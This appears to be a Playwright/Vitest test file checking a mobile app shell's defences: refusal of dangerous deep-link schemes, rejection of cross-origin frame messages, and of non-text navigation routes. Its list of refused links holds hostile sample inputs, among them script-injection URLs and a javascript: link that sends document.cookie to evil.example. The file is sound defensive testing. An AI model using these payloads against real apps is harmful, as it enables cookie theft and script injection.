// The shell's guards in the browser: deep links that may not leave the app,
// frame messages from windows of another origin, and navigation requests
// whose route is not a text.
import { mkdtemp, rm, writeFile } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import type { Frame, Page } from 'playwright-core';
import { startServer } from '../../devserver/server.mjs';
import {
  startClient,
  type ClientContext,
  type StandInServer,
  frameMessages,
  nextTask as nextTaskOf,
  openAt as openAtPath,
  recordShellNavigations,
  shellNavigations,
} from './harness';

// A faked iPhone whose app plugin hands deep links to the test. The external
// browser is a recording fake; the test may remove it, so that the facade's
// own phone implementation runs (window.open with "_system", recorded too).
const PHONE_FAKES = `
  if (window === window.top) {
    window.__opened = [];
    window.__windowOpen = [];
    window.__appListeners = {};
    window.open = (...args) => { window.__windowOpen.push(args); return null; };
    window.__nativeFakes = {
      platform: 'ios',
      app: {
        addListener: async (name, cb) => { (window.__appListeners[name] ||= []).push(cb); return { remove: async () => {} }; },
        removeAllListeners: async () => { window.__appListeners = {}; },
      },
      externalBrowser: { open: async (url) => { window.__opened.push(url); } },
      safeArea: {
        getSafeAreaInsets: async () => ({ insets: { top: 0, right: 0, bottom: 0, left: 0 } }),
        getStatusBarHeight: async () => ({ statusBarHeight: 0 }),
      },
      statusBar: { setOverlaysWebView: async () => {}, setStyle: async () => {} },
    };
  }
`;

// A second stand-in on another port is the other origin (on the loopback like
// the first: the browser lets only loopback pages frame a loopback page). It
// serves two pages of the test: a blank one, and one that frames the legacy
// app of the first stand-in, so that the legacy app's parent is of another origin.
let other: StandInServer;
let otherDir: string;
let otherOrigin: string;

let ctx: ClientContext;
let page: Page;
/**
 * Replaced by a new array before each test. The console listener is registered once and reads this
 * variable on every message, so it always pushes into the array of the running test.
 */
let consoleMessages: { type: string; text: string }[];

beforeAll(async () => {
  // The client must be started first, because the host page written below embeds its address in
  // the iframe's `src`.
  ctx = await startClient({ fakes: PHONE_FAKES });
  otherDir = await mkdtemp(path.join(tmpdir(), 'other-origin-'));
  await writeFile(path.join(otherDir, 'blank.html'), '<!doctype html><title>other</title><p>other origin</p>');
  await writeFile(
    path.join(otherDir, 'host.html'),
    `<!doctype html><title>host</title><iframe id="legacy" src="${ctx.url}index-legacy.html" style="width:400px;height:600px"></iframe>`,
  );
  // Port 0 lets the system pick a free port, so the origin can only be read from the server once
  // it is running.
  other = await startServer({ port: 0, distDir: otherDir });
  otherOrigin = new URL(other.url).origin;
  page = ctx.page;
  page.on('console', (message) => consoleMessages.push({ type: message.type(), text: message.text() }));
});
// The optional calls and the check on the directory matter when the setup failed halfway: whatever
// was created before the failure is still cleaned up, and the rest is skipped.
afterAll(async () => {
  await ctx?.close();
  await other?.close();
  if (otherDir) await rm(otherDir, { recursive: true, force: true });
});
beforeEach(() => {
  ctx.server.reset();
  consoleMessages = [];
});

const openAt = (address: string): Promise<Frame> => openAtPath(ctx, address);
/**
 * The function is sent to the browser as source text, so it can't use constants or imports of this
 * file. Values from the test have to go through `page.evaluate` with an argument, as `deliver`
 * does.
 */
const shell = <T>(fn: () => T) => page.evaluate(fn);

const recordNavigations = () => recordShellNavigations(page);
const navigations = () => shellNavigations(page);
const nextTask = (target: Page | Frame = page) => nextTaskOf(target);

/** Waits until the shell window has received a message carrying this probe. */
async function shellReceived(probe: string): Promise<void> {
  // An empty navigation list proves nothing until the message has arrived, so the refusal tests
  // wait here first. The probe tells the test's own message from others in the same window, and
  // `m?.probe` tolerates recorded messages that are null.
  await expect.poll(() => shell(() => (window as any).__messages.map((m: any) => m?.probe))).toContain(probe);
}

/** A frame of the other origin inside the shell page, loaded and ready. */
async function otherOriginFrame(): Promise<Frame> {
  await page.evaluate((src) => {
    const frame = document.createElement('iframe');
    frame.id = 'other-origin';
    frame.src = src;
    document.body.appendChild(frame);
  }, `${otherOrigin}/blank.html`);
  // Being attached is enough here; the frame doesn't have to be visible.
  const handle = await page.waitForSelector('#other-origin', { state: 'attached' });
  const frame = (await handle.contentFrame())!;
  await frame.waitForLoadState();
  // A new iframe can first report a loaded blank document, so the load state alone isn't enough.
  // Once the address matches, messages sent from this frame carry the other origin.
  await expect.poll(() => frame.url()).toBe(`${otherOrigin}/blank.html`);
  return frame;
}

describe('deep links that may not leave the app', () => {
  // Each inner array is the argument list of one `it.each` run, and its single entry also fills
  // the `%s` in the test name.
  const refused = [
    ['javascript:alert(document.domain)'],
    ['JavaScript:fetch("https://evil.example/?c="+document.cookie)'],
    ['data:text/html,<script>alert(1)</script>'],
    ['file:///data/user/0/app/secret.txt?token=abc'],
    ['blob:https://evil.example/0b1f'],
    ['vbscript:msgbox(1)'],
  ];

  // Calls the first listener registered for `appUrlOpen`, so a page must have been opened with
  // `openAt` beforehand; otherwise there is no listener to call.
  const deliver = (url: string) => page.evaluate((u) => (window as any).__appListeners.appUrlOpen[0]({ url: u }), url);
  // Both records are returned together, so one comparison shows which way an address took and that
  // it didn't also take the other.
  const opened = () => shell(() => ({ fake: (window as any).__opened, window: (window as any).__windowOpen }));
  const useRealBrowser = () => shell(() => void delete (window as any).__nativeFakes.externalBrowser);

  it('an ordinary web address opens, through a fake and through the phone implementation', async () => {
    await openAt('/page/main');
    await deliver('https://example.org/spenden');
    await useRealBrowser();
    await deliver('https://example.org/kontakt');
    // The first link was delivered with the fake in place and the second after its removal, so
    // each list holds exactly one. `window.open` is recorded with its whole argument list, hence
    // the nested array.
    expect(await opened()).toEqual({ fake: ['https://example.org/spenden'], window: [['https://example.org/kontakt', '_system']] });
  });

  it.each(refused)('%s opens nothing, whichever browser is installed, and is reported without its query', async (url) => {
    await openAt('/page/main');
    await deliver(url);
    await useRealBrowser();
    await deliver(url);
    // Two reports are expected, one for each delivery: with the fake browser and without it.
    // Waiting for both also makes the check for opened addresses below meaningful.
    await expect.poll(() => consoleMessages.filter((m) => m.text.includes('External browser: refused')).length).toBe(2);
    expect(await opened()).toEqual({ fake: [], window: [] });
    expect(new URL(page.url()).pathname).toBe('/page/main');
    const reports = consoleMessages.filter((m) => m.text.includes('External browser: refused'));
    expect(reports.every((m) => m.type === 'warning')).toBe(true);
    // The words are pieces of the refused addresses: `token` stands in the query of the file
    // address, `0b1f` in the blob address and `msgbox` in the vbscript one. So the body of a
    // script address must stay out of the log too, not just a query.
    expect(reports.map((m) => m.text).join(' ')).not.toMatch(/token|cookie|alert|msgbox|evil|0b1f|<script>/);
  });
});

describe('frame messages from a window of another origin', () => {
  const FRAME_ROUTE = { type: 'frameRoute', route: '/page/main/tab/groups' };

  // The counterpart to the two tests below: it shows that this very message does navigate when it
  // comes from the right window and origin, so their empty lists mean a refusal.
  it('the shell follows a "frameRoute" of its frame on its own origin', async () => {
    const frame = await openAt('/page/main');
    await recordNavigations();
    await frame.evaluate((m) => parent.postMessage({ ...m, probe: 'own' }, location.origin), FRAME_ROUTE);
    await expect.poll(navigations).toEqual(['/page/main/tab/groups']);
  });

  it('the shell ignores it from the frame once the frame shows a page of another origin', async () => {
    await openAt('/page/main');
    await recordNavigations();
    // the frame element's window stays the same; only the origin of its page changes
    await page.evaluate((src) => void ((document.getElementById('legacy-page') as HTMLIFrameElement).src = src), `${otherOrigin}/blank.html`);
    const handle = await page.waitForSelector('#legacy-page');
    const frame = (await handle.contentFrame())!;
    await expect.poll(() => frame.url()).toBe(`${otherOrigin}/blank.html`);
    // The target has to be `'*'`: the sender's own origin no longer matches the shell's, and the
    // browser would drop the message before the shell's check could see it.
    await frame.evaluate((m) => parent.postMessage({ ...m, probe: 'navigated' }, '*'), FRAME_ROUTE);
    await shellReceived('navigated');
    // Receipt alone doesn't show that a navigation was not started, so the shell gets another task
    // before the list is read.
    await nextTask();
    expect(await navigations()).toEqual([]);
  });

  it('the shell ignores it from another frame of another origin', async () => {
    await openAt('/page/main');
    await recordNavigations();
    const foreign = await otherOriginFrame();
    await foreign.evaluate((m) => parent.postMessage({ ...m, probe: 'beside' }, '*'), FRAME_ROUTE);
    await shellReceived('beside');
    await nextTask();
    expect(await navigations()).toEqual([]);
  });

  // The faked phone reports 0 for every inset, so a bottom inset of 23px can only come from this
  // message.
  const INSETS = { type: 'safe-area-insets', safeAreaInsets: { top: '0px', right: '17px', bottom: '23px', left: '0px' } };
  // Reads the inline property on the root element, which is an empty string while nothing has set
  // it. The refusal tests therefore compare with `not.toBe('23px')` instead of expecting a
  // particular value.
  const bottomInset = (frame: Frame) => frame.evaluate(() => document.documentElement.style.getPropertyValue('--safe-area-inset-bottom'));

  it('the legacy frame applies insets its shell sends on its own origin', async () => {
    const frame = await openAt('/page/main');
    await shell(() => {
      // The values of `INSETS` are repeated because this function runs in the page, where that
      // constant doesn't exist.
      const insets = { type: 'safe-area-insets', safeAreaInsets: { top: '0px', right: '17px', bottom: '23px', left: '0px' } };
      (document.getElementById('legacy-page') as HTMLIFrameElement).contentWindow!.postMessage(insets, location.origin);
    });
    await expect.poll(() => bottomInset(frame)).toBe('23px');
  });

  it('the legacy frame ignores them from another frame of another origin', async () => {
    const frame = await openAt('/page/main');
    const foreign = await otherOriginFrame();
    // `frames` follows document order and the foreign iframe was appended at the end of the body,
    // so index 0 is still the legacy frame. A window of another origin may reach it this way and
    // post to it. If the message went elsewhere, the poll below would time out.
    await foreign.evaluate((m) => parent.frames[0].postMessage({ ...m, probe: 'beside' }, '*'), INSETS);
    await expect.poll(async () => (await frameMessages(frame, 'safe-area-insets')).some((m) => m.probe === 'beside')).toBe(true);
    // The extra task is awaited in the legacy frame, since that is the window handling the message
    // here.
    await nextTask(frame);
    expect(await bottomInset(frame)).not.toBe('23px');
  });

  it('the legacy frame ignores them from its parent when the parent is of another origin', async () => {
    // A tab of its own lets the foreign page be the top window while the shared page stays
    // untouched. The `finally` closes it even when an expectation fails.
    const host = await ctx.context.newPage();
    try {
      await host.goto(`${otherOrigin}/host.html`);
      const handle = await host.waitForSelector('#legacy');
      const frame = (await handle.contentFrame())!;
      // outside the shell the legacy app draws its start screen on its own
      await frame.waitForSelector('[data-drawn="feed"]', { timeout: 15_000 });
      // The sender really is the frame's parent this time, so a check of the sending window alone
      // would let the message through; only its origin differs.
      await host.evaluate((m) => (document.getElementById('legacy') as HTMLIFrameElement).contentWindow!.postMessage({ ...m, probe: 'parent' }, '*'), INSETS);
      await expect.poll(async () => (await frameMessages(frame, 'safe-area-insets')).some((m) => m.probe === 'parent')).toBe(true);
      await nextTask(frame);
      expect(await bottomInset(frame)).not.toBe('23px');
    } finally {
      await host.close();
    }
  });
});

describe('a "frameRoute" whose route is no text', () => {
  // The route keeps its type on the way: both `evaluate` and `postMessage` copy objects, lists,
  // numbers, null and undefined as such, so 42 arrives as a number and not as text.
  it.each([
    ['an object', { path: '/page/test/tab/pinia' }],
    ['a list', ['/page/test/tab/pinia']],
    ['a number', 42],
    ['null', null],
    ['missing', undefined],
  ])('%s starts no navigation and reports no error', async (name, route) => {
    const frame = await openAt('/page/main');
    await recordNavigations();
    const probe = `route-${name}`;
    // Sent by the shell's own frame on its own origin, like the message that does navigate above,
    // so that the type of the route is the only thing left to refuse it for.
    await frame.evaluate(([r, p]) => parent.postMessage({ type: 'frameRoute', route: r, probe: p }, location.origin), [route, probe] as const);
    await shellReceived(probe);
    await nextTask();
    expect(await navigations()).toEqual([]);
    expect(consoleMessages.filter((m) => m.type === 'error')).toEqual([]);
    expect(new URL(page.url()).pathname).toBe('/page/main');
  });
});
